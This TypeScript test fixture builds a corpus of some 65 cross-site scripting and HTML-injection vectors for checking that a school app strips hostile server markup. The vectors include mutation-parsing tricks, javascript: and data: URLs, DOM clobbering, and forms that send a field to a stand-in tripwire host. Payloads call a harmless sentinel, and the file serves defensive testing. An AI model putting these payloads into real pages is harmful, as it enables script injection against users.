// Hostile markup that a broken or hostile school server could send wherever the app shows server
// markup, and harmless markup that must survive. Every payload calls the sentinel `xss(id)`, which
// the tests define in every window and frame and which must never be called; the tripwire host is
// named only by markup that must never load anything.

export interface Vector {
  /**
   * One-based position of the entry in MAKERS, filled in when CORPUS is built. The same number
   * goes into the sentinel call, so a call of xss(7) leads straight back to the vector whose id is
   * 7. It is not a stable key: an entry inserted higher up the list shifts the number of every
   * vector below it.
   */
  id: number;
  /**
   * Copied unchanged from the entry in MAKERS and not part of the markup, so it can be reworded
   * without changing what a browser parses. Nothing here checks that two entries differ in name;
   * the id is what tells them apart.
   */
  name: string;
  /**
   * An HTML fragment, not a whole document, and not necessarily well formed: several vectors leave
   * elements or even a quoted attribute open on purpose. Text joined on behind such a vector can
   * be swallowed by it. After "dangling attribute swallowing the rest", for instance, the parser
   * keeps reading into the title until the next double quote. Put whatever a test relies on in
   * front of the markup, or outside its container.
   */
  markup: string;
}

/** A host that only hostile markup names: any request to it is a finding. */
export const TRIPWIRE = "tripwire.invalid";
/** Another site whose pages may be embedded in a sandboxed frame, and whose links may open. */
export const OUTSIDE = "frames.example.org";

/**
 * Takes a path without a leading slash, since the slash is already in the template, and inserts it
 * without encoding. Makers put the vector's id in the path, so vector 12 asking for "12.css" can
 * be told from the others by the request alone. The scheme is fixed to https, which is why the
 * "non-https frame" entry spells out its own address from TRIPWIRE.
 */
const trip = (path: string) => `https://${TRIPWIRE}/${path}`;
/**
 * Encodes the text as UTF-8 bytes and then as base64. The result holds no quotes, blanks or angle
 * brackets, so a whole nested document fits inside a double-quoted attribute without ending it.
 * The sentinel call inside is therefore not readable in the finished markup, and a plain search
 * for "xss(" misses those vectors. Buffer ties this module to Node. The constant must stay above
 * PICTURE, which calls it while the module loads.
 */
const b64 = (text: string) => Buffer.from(text).toString("base64");
/** A tiny picture that is fine to show. */
const PICTURE = `data:image/svg+xml;base64,${b64(
  '<svg xmlns="http://www.w3.org/2000/svg" width="60" height="60"><rect width="60" height="60" fill="#9ab"/></svg>',
)}`;

/**
 * The first argument is the finished sentinel call as text, such as xss(12), and the second is the
 * bare number 12. The call is inserted unescaped into double-quoted, single-quoted and unquoted
 * places, so it must stay free of quotes, blanks and angle brackets: a blank would cut off an
 * unquoted onerror value halfway. The number serves for tripwire paths and for element ids such as
 * m12, which keep image maps and popovers apart when several vectors share a page.
 */
type Maker = (hit: string, id: number) => string;

const MAKERS: ReadonlyArray<readonly [string, Maker]> = [
  // Scripts
  ["script element", (h) => `<script>${h}</script>`],
  ["script with a data: source", (h) => `<script src="data:text/javascript,${h}"></script>`],
  ["script inside an SVG", (h) => `<svg><script>${h}</script></svg>`],
  [
    "NUL inside tag and handler names",
    (h) => `<scr\u0000ipt>${h}</scr\u0000ipt><img src=x o\u0000nerror=${h}>`,
  ],
  // Event handlers
  ["error handler of a broken picture", (h) => `<img src="x" onerror="${h}">`],
  ["handler with slashes and odd case", (h) => `<IMG/SRC=x/oNeRrOr=${h}>`],
  ["load handler of an SVG", (h) => `<svg onload="${h}"><rect width="10" height="10"/></svg>`],
  [
    "toggle handler of an open details",
    (h) => `<details open ontoggle="${h}"><summary>more</summary>text</details>`,
  ],
  ["focus handler with autofocus", (h) => `<input autofocus onfocus="${h}" value="focus">`],
  [
    "error handlers of media",
    (h) => `<video><source src="x" onerror="${h}"></video><audio src="x" onerror="${h}"></audio>`,
  ],
  ["load handler of a body", (h) => `<body onload="${h}"><p>body</p></body>`],
  [
    "tap handlers",
    (h) => `<div role="button" onclick="${h}" onpointerdown="${h}" style="padding: 8px">tap</div>`,
  ],
  [
    "marquee and obsolete elements",
    (h) =>
      `<marquee onstart="${h}" loop="1">m</marquee><isindex type="image" src="x" onerror="${h}"><keygen autofocus onfocus="${h}">`,
  ],
  // javascript: addresses
  ["javascript: link", (h) => `<a href="javascript:${h}">link</a>`],
  ["javascript: link written with entities", (h) => `<a href="&#106;&#97;vascript&#x3A;${h}">entities</a>`],
  [
    "javascript: link with blanks, a tab and odd case",
    (h) => `<a href=" &#09;JaVa&#09;ScRiPt:${h}">mixed</a>`,
  ],
  ["javascript: link with a named colon", (h) => `<a href="javascript&colon;${h}">colon</a>`],
  ["vbscript: link", (h) => `<a href="vbscript:${h}">vb</a>`],
  ["javascript: frame", (h) => `<iframe src="javascript:${h}"></iframe>`],
  [
    "javascript: area of an image map",
    (h, n) =>
      `<map name="m${n}"><area shape="rect" coords="0,0,60,60" href="javascript:${h}" alt="area"></map>` +
      `<img usemap="#m${n}" src="${PICTURE}" alt="map" width="60" height="60">`,
  ],
  [
    "form with a javascript: action",
    (h) => `<form action="javascript:${h}"><button type="submit">send</button></form>`,
  ],
  [
    "button with a javascript: formaction",
    (h) => `<form><button formaction="javascript:${h}">go</button></form>`,
  ],
  // SVG
  [
    "SVG link with xlink:href",
    (h) =>
      `<svg width="120" height="30"><a xlink:href="javascript:${h}"><text x="4" y="20">svg link</text></a></svg>`,
  ],
  [
    "SVG animation that writes a link",
    (h) =>
      `<svg width="120" height="30"><a><animate attributeName="href" values="javascript:${h}"/><text x="4" y="20">animated</text></a></svg>`,
  ],
  [
    "SVG set and begin handlers",
    (h) =>
      `<svg><set attributeName="onload" to="${h}"/><animate onbegin="${h}" attributeName="x" dur="1s"/></svg>`,
  ],
  [
    "SVG foreignObject holding HTML",
    (h) => `<svg><foreignObject width="100" height="40"><img src="x" onerror="${h}"></foreignObject></svg>`,
  ],
  [
    "SVG use of a data: document",
    (h) =>
      `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${h}"/></svg>`)}#x"/></svg>`,
  ],
  ["SVG style holding markup", (h) => `<svg><style><img src="x" onerror="${h}"></style></svg>`],
  ["SVG CDATA hiding a tag", (h) => `<svg><![CDATA[><image xlink:href="]]><img src=x onerror=${h}//"></svg>`],
  ["SVG and a stray </p> around a style", (h) => `<svg></p><style><a id="</style><img src=1 onerror=${h}>">`],
  // MathML
  [
    "MathML table with mglyph and style",
    (h) => `<math><mtext><table><mglyph><style><img src="x" onerror="${h}">`,
  ],
  [
    "MathML nested forms",
    (h) => `<form><math><mtext></form><form><mglyph><style></math><img src="x" onerror="${h}">`,
  ],
  [
    "MathML annotation read as HTML",
    (h) =>
      `<math><annotation-xml encoding="text/html"><style><img src="x" onerror="${h}"></style></annotation-xml></math>`,
  ],
  [
    "MathML action link",
    (h) => `<math><maction actiontype="statusline" xlink:href="javascript:${h}">m</maction></math>`,
  ],
  // Parsing tricks
  [
    "noscript closed inside an attribute",
    (h) => `<noscript><p title="</noscript><img src=x onerror=${h}>"></p></noscript>`,
  ],
  [
    "noembed closed inside an attribute",
    (h) => `<noembed><p title="</noembed><img src=x onerror=${h}>"></p></noembed>`,
  ],
  ["template content", (h) => `<template><img src="x" onerror="${h}"><script>${h}</script></template>`],
  [
    "markup inside a select",
    (h) =>
      `<select><template><img src=x onerror=${h}></template><option><img src=x onerror=${h}>o</option></select>`,
  ],
  [
    "comments that end early",
    (h) => `<!--><img src="x" onerror="${h}">--><!-- --!><img src=x onerror=${h}> -->`,
  ],
  [
    "entities that only look like a tag",
    (h) => `&lt;script&gt;${h}&lt;/script&gt;<p>&lt;img src=x onerror=${h}&gt;</p>`,
  ],
  [
    "dangling attribute swallowing the rest",
    (h) => `<p>dangling</p><img alt="x" title="<img src=x onerror=${h}>`,
  ],
  // srcdoc and data: addresses
  ["srcdoc frame", (h) => `<iframe srcdoc="<script>${h}</script>"></iframe>`],
  ["srcdoc frame written with entities", (h) => `<iframe srcdoc="&lt;img src=x onerror=${h}&gt;"></iframe>`],
  ["data: frame", (h) => `<iframe src="data:text/html;base64,${b64(`<script>${h}</script>`)}"></iframe>`],
  ["data: link", (h) => `<a href="data:text/html;base64,${b64(`<script>${h}</script>`)}">data link</a>`],
  [
    "object with a data: document",
    (h) => `<object data="data:text/html;base64,${b64(`<script>${h}</script>`)}"></object>`,
  ],
  [
    "embed of a scripted SVG",
    (h) =>
      `<embed src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${h}"/>`)}">`,
  ],
  [
    "scripted SVG shown as a picture",
    (h) =>
      `<img src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${h}"><script>${h}</script></svg>`)}" alt="svg picture">`,
  ],
  [
    "object and embed from outside",
    (_h, n) => `<object data="${trip(`${n}.html`)}"></object><embed src="${trip(`${n}.swf`)}">`,
  ],
  // CSS
  [
    "style url(javascript:)",
    (h) => `<div style="background-image: url('javascript:${h}'); width: 40px; height: 20px">css</div>`,
  ],
  [
    "style expression() and bindings",
    (h) =>
      `<div style="width: expression(${h}); -moz-binding: url('javascript:${h}'); behavior: url(#default#time2)">expr</div>`,
  ],
  [
    "style sheet with @import",
    (_h, n) => `<style>@import url("${trip(`${n}.css`)}"); ion-content { display: none }</style>`,
  ],
  ["linked style sheet", (_h, n) => `<link rel="stylesheet" href="${trip(`${n}.css`)}">`],
  [
    "full-screen fixed overlay",
    () =>
      `<div style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.9)">overlay</div>`,
  ],
  // Reaching past the markup
  ["base address", (_h, n) => `<base href="${trip(`${n}/`)}"><img src="relative.png" alt="relative">`],
  ["meta refresh to javascript:", (h) => `<meta http-equiv="refresh" content="0;url=javascript:${h}">`],
  ["meta refresh away", (_h, n) => `<meta http-equiv="refresh" content="0;url=${trip(String(n))}">`],
  [
    "form sending a field away",
    (_h, n) =>
      `<form action="${trip(String(n))}" method="get"><input name="q" value="secret"><input type="submit" value="send"></form>`,
  ],
  [
    "buttons with outside formactions",
    (_h, n) =>
      `<button formaction="${trip(String(n))}" type="submit">go</button><input type="image" formaction="${trip(String(n))}" src="${PICTURE}" alt="go">`,
  ],
  [
    "links aimed at the app's own window",
    (_h, n) =>
      `<a href="https://${OUTSIDE}/top" target="_top">top</a> <a href="https://${OUTSIDE}/self" target="_self">self</a>` +
      `<svg width="100" height="24"><a href="https://${OUTSIDE}/svg" target="_self"><text x="2" y="16">svg</text></a></svg>` +
      `<map name="a${n}"><area shape="rect" coords="0,0,60,60" href="https://${OUTSIDE}/area" target="_self" alt="area"></map>` +
      `<img usemap="#a${n}" src="${PICTURE}" alt="map" width="60" height="60">`,
  ],
  ["non-https frame", (_h, n) => `<iframe src="http://${TRIPWIRE}/${n}"></iframe>`],
  [
    "frame of another site asking for more",
    () =>
      `<iframe src="https://${OUTSIDE}/reach" sandbox="allow-top-navigation allow-scripts allow-same-origin allow-modals" allow="camera; geolocation"></iframe>`,
  ],
  [
    "popover raised over the app",
    (_h, n) =>
      `<div popover id="p${n}" style="position: fixed; inset: 0">over</div><button popovertarget="p${n}">open</button><button commandfor="p${n}" command="show-popover">show</button>`,
  ],
  [
    "app components in markup",
    () =>
      `<ion-loading is-open="true" message="Please Wait.."></ion-loading><ion-nav root="page-login"></ion-nav><ion-toast is-open="true" message="toast"></ion-toast>`,
  ],
  // DOM clobbering
  [
    "clobbering document properties by name",
    () =>
      `<img name="getElementById"><img name="cookie"><img name="body"><form id="f"><input name="attributes"><input name="nodeName"></form>`,
  ],
  [
    "clobbering globals by id and name",
    () =>
      `<a id="xssClobber" href="https://${OUTSIDE}/c">c</a><a id="xssClobber" name="hit">d</a><img name="xssClobberName" src="${PICTURE}" alt="">`,
  ],
  [
    "taking over the app's own ids",
    () =>
      `<span id="login-username">u</span><label for="login-password">p</label><div id="settings-time-button">t</div>`,
  ],
];

/**
 * Runs every maker once, while the module loads, so the constants the makers read must be set
 * above this point. The index starts at 0 and both arguments add 1, as the id does, which keeps
 * the three in step. The fifth entry, the error handler of a broken picture, has index 4 and
 * becomes id 5 with an onerror of xss(5).
 */
export const CORPUS: readonly Vector[] = MAKERS.map(([name, make], at) => ({
  id: at + 1,
  name,
  markup: make(`xss(${at + 1})`, at + 1),
}));

/** Names a clobbering vector tries to plant on window; none may appear there. */
export const CLOBBERED_GLOBALS = ["xssClobber", "xssClobberName", "hit", "f"];

/** A vector as a place shows it: a marker first, so a test knows which vector is on screen. */
export function withMarker(id: number | string, markup: string): string {
  // The marker is a complete, closed paragraph in front of the markup, so a vector that leaves a
  // tag or quote open cannot swallow it. The id appears both as an attribute and as text: 5 gives
  // data-vector "5" and the words "vector 5". A string id is inserted unescaped and must hold no
  // quotes or angle brackets.
  return `<p data-vector="${id}">vector ${id}</p>${markup}`;
}

/** Markup a teacher really writes; all of it must be kept and shown. */
export function harmlessMarkup(appOrigin: string): string {
  // The pieces are joined with nothing between them, and the table spans two neighbouring entries,
  // so those two must stay together and in order. Each data-kept value names one element a test
  // can look up. The origin is given without a trailing slash, because the picture's path begins
  // with one. The colour in the styled paragraph is written out separately from KEPT_COLOUR, so a
  // change to one needs the same change to the other. Link and frame point at OUTSIDE, not
  // TRIPWIRE, so loading them does not count as a finding.
  return [
    '<h3 data-kept="heading">Comparing fractions</h3>',
    '<p data-kept="paragraph">Bring both to a <strong>common</strong> denominator, <em>then</em> compare.</p>',
    '<ul data-kept="list"><li>Find the common denominator.</li><li>Compare the numerators.</li></ul>',
    '<table data-kept="table" border="1"><thead><tr><th>Fraction</th><th>Decimal</th></tr></thead>',
    "<tbody><tr><td>1/2</td><td>0.5</td></tr><tr><td>3/4</td><td>0.75</td></tr></tbody></table>",
    '<p data-kept="style" style="color: rgb(47, 128, 237); font-weight: 700">Try it at home.</p>',
    `<p><img data-kept="picture" src="${appOrigin}/files/pictures/body-safe.svg" alt="A kept picture" width="120"></p>`,
    `<p><a data-kept="link" href="https://${OUTSIDE}/more">Read more</a></p>`,
    `<iframe data-kept="frame" src="https://${OUTSIDE}/embed" width="300" height="150"></iframe>`,
  ].join("");
}

/** The inline style the harmless markup sets, as the browser computes it. */
export const KEPT_COLOUR = "rgb(47, 128, 237)";
